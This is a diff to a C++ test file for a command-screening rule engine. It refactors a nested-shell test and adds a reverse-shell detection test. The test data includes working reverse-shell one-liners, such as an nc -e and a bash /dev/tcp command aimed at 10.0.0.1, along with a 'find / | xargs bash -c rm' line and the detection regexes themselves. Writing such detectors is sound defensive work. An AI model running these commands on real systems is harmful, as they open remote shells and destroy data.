@@ -163,43 +163,68 @@ TEST(BuiltinRules, InterpreterProgramTextAnsweredAsItsPattern) {
   }
 }
 
-// The nested-shell rule searches a short ASCII line by hand and any other by
-// its pattern; either way its hit is the pattern's first match: the leftmost
-// word, up to the furthest shell or call on its line.
-TEST(BuiltinRules, NestedShellHitIsThePatternsFirstMatch) {
-  const orv_core::pattern::Pattern pattern(
-      "\\b(find|xargs)\\b[^\\n]*\\b(ba|da|z|k)?sh\\s+-c\\b|\\bawk\\b[^\\n]*\\bsystem\\s*\\(", 1'000'000);
-  const auto expect_as_pattern = [&](const std::string& line) {
+// The rule fires on each of `lines`, and on every short line of the pieces
+// that make up its pattern's words and what borders them, exactly where the
+// pattern matches the lowered line, its hit being the pattern's first match:
+// for rules that search a short ASCII line by hand, or ask the pattern of it
+// only where it can match.
+void expect_as_pattern(const std::string& rule, std::string_view source, const std::vector<std::string>& lines,
+                       const std::vector<std::string>& pieces, unsigned seed) {
+  const orv_core::pattern::Pattern pattern(source, 1'000'000);
+  const auto expect_on = [&](const std::string& line) {
     std::map<std::string, std::string> details;
-    const bool fires = fired(line, &details).contains("exec.nested-shell");
+    const bool fires = fired(line, &details).contains(rule);
     const std::string text = lower_ascii(line);
     const auto found = pattern.find(text);
     ASSERT_TRUE(found.has_value()) << line;
     EXPECT_EQ(fires, found->has_value()) << line;
     if (fires && found->has_value()) {
-      EXPECT_EQ(details["exec.nested-shell"], (*found)->group(text, 0)) << line;
+      EXPECT_EQ(details[rule], (*found)->group(text, 0)) << line;
     }
   };
-  for (const std::string& line : std::vector<std::string>{
-           "awk 'BEGIN { system(\"date\") }'", "awk '{ system(\"a\"); system (\"b\") }' f",
-           "AWK 'BEGIN{SYSTEM(\"x\")}'", "gawk 'BEGIN { system(\"x\") }'", "awk '{ print }' | system(x)",
-           "awk 'BEGIN { mysystem(1) }'", "awk 'BEGIN { system\t(1) }'", "find . -exec sh -c 'x' \\;",
-           "find / | xargs bash -c 'rm $0'", "xargs -n1 zsh  -c 'a' ; find . -exec ksh -c x +",
-           "find . -exec dash -cx", "find . -exec sh -c_x", "find . -exec fish -c x", "finder sh -c x",
-           "awk 'BEGIN { system(\"\xC3\xA9\") }'", "awk 'BEGIN { s\xC3\xA9 system(1) }'",
-           "find . -exec sh\xC2\xA0-c x", "awk 'BEGIN { system(\"date\") }' # " + std::string(600, 'x')}) {
-    expect_as_pattern(line);
-  }
-  // Every short line over the pattern's words and what borders them.
-  const std::vector<std::string> pieces = {"find", "xargs", "awk", "system", "sh", "ba", "z", "k", "-c", " ",
-                                           "\t", "(", "x", "_", "'", ";", "|", "AWK", "Sh"};
-  std::mt19937 rng(5);
+  for (const std::string& line : lines) expect_on(line);
+  std::mt19937 rng(seed);
   for (int n = 0; n < 4000; ++n) {
     std::string line;
     const std::size_t size = 2 + rng() % 9;
     for (std::size_t k = 0; k < size; ++k) line += pieces[rng() % pieces.size()];
-    expect_as_pattern(line);
+    expect_on(line);
   }
+}
+
+// The nested-shell rule searches a short ASCII line by hand and any other by
+// its pattern; either way its hit is the pattern's first match: the leftmost
+// word, up to the furthest shell or call on its line.
+TEST(BuiltinRules, NestedShellHitIsThePatternsFirstMatch) {
+  expect_as_pattern(
+      "exec.nested-shell", "\\b(find|xargs)\\b[^\\n]*\\b(ba|da|z|k)?sh\\s+-c\\b|\\bawk\\b[^\\n]*\\bsystem\\s*\\(",
+      {"awk 'BEGIN { system(\"date\") }'", "awk '{ system(\"a\"); system (\"b\") }' f",
+       "AWK 'BEGIN{SYSTEM(\"x\")}'", "gawk 'BEGIN { system(\"x\") }'", "awk '{ print }' | system(x)",
+       "awk 'BEGIN { mysystem(1) }'", "awk 'BEGIN { system\t(1) }'", "find . -exec sh -c 'x' \\;",
+       "find / | xargs bash -c 'rm $0'", "xargs -n1 zsh  -c 'a' ; find . -exec ksh -c x +", "find . -exec dash -cx",
+       "find . -exec sh -c_x", "find . -exec fish -c x", "finder sh -c x", "awk 'BEGIN { system(\"\xC3\xA9\") }'",
+       "awk 'BEGIN { s\xC3\xA9 system(1) }'", "find . -exec sh\xC2\xA0-c x",
+       "awk 'BEGIN { system(\"date\") }' # " + std::string(600, 'x')},
+      {"find", "xargs", "awk", "system", "sh", "ba", "z", "k", "-c", " ", "\t", "(", "x", "_", "'", ";", "|", "AWK",
+       "Sh"},
+      5);
+}
+
+// The reverse-shell rule asks its pattern of a short ASCII line only where
+// an alternative can match: nc, ncat or netcat as a word, a /dev/tcp/ or
+// /dev/udp/ path, or ">&".
+TEST(BuiltinRules, ReverseShellHitIsThePatternsFirstMatch) {
+  expect_as_pattern(
+      "net.reverse-shell",
+      "\\b(nc|ncat|netcat)\\b[^|;&\\n]*\\s(-[a-z]*e[a-z]*|--exec|--sh-exec)\\b|/dev/(tcp|udp)/|"
+      "\\b(ba)?sh\\s+-i\\s*[>]&",
+      {"nc -e /bin/sh 10.0.0.1 4444", "NC -E sh h 1", "ncat --exec sh h 1", "netcat -lve sh", "sync -e x",
+       "rsync -a --exclude x / y", "once -e", "nc_x -e", "x_nc -e", "ncat_ -e", "nc\xC3\xA9 -e x", "\xC3\xA9nc -e x",
+       "bash -i >& /dev/tcp/10.0.0.1/8080 0>&1", "cat < /dev/udp/h/53", "sh -i>&x", "ls 2>&1", "ls /dev/tcpx/",
+       "echo nc; -e", "nc x | -e", "ncats -e", "nc -e x # " + std::string(600, 'y')},
+      {"nc", "ncat", "netcat", "sync", " ", "-e", "-", "--exec", "/dev/tcp/", "/dev/udp", "sh", "ba", "-i", ">&",
+       ">", "&", "x", "_", ";", "|", "\n", "NC", "\xC3\xA9"},
+      7);
 }
 
 TEST(BuiltinRules, NetworkAccountsPackagesAndDatabases) {
